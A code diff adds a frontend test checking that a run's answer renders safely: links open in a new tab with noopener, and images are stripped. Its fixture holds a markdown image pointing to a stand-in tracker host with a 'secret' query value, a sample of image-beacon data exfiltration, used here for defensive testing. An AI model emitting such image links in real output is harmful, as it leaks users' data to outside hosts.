@@ -465,4 +465,16 @@ describe('run tab', () => {
     await settle(15_000);
     expect(more()).toBeNull();
   });
+
+  test('a run’s answer renders as the chat’s answers do: links open apart, pictures stay out', async () => {
+    const answer =
+      'Bkz. [rapor](https://example.com/rapor) ![iz](https://tracker.example/p.png?d=gizli)';
+    deploy({ [RUNS]: page(run('completed', { answer })) });
+    mount();
+    await settle();
+    const link = screen.getByRole('link', { name: 'rapor' });
+    expect(link.getAttribute('target')).toBe('_blank');
+    expect(link.getAttribute('rel')).toBe('noopener noreferrer');
+    expect(document.querySelector('.run-answer img')).toBeNull();
+  });
 });
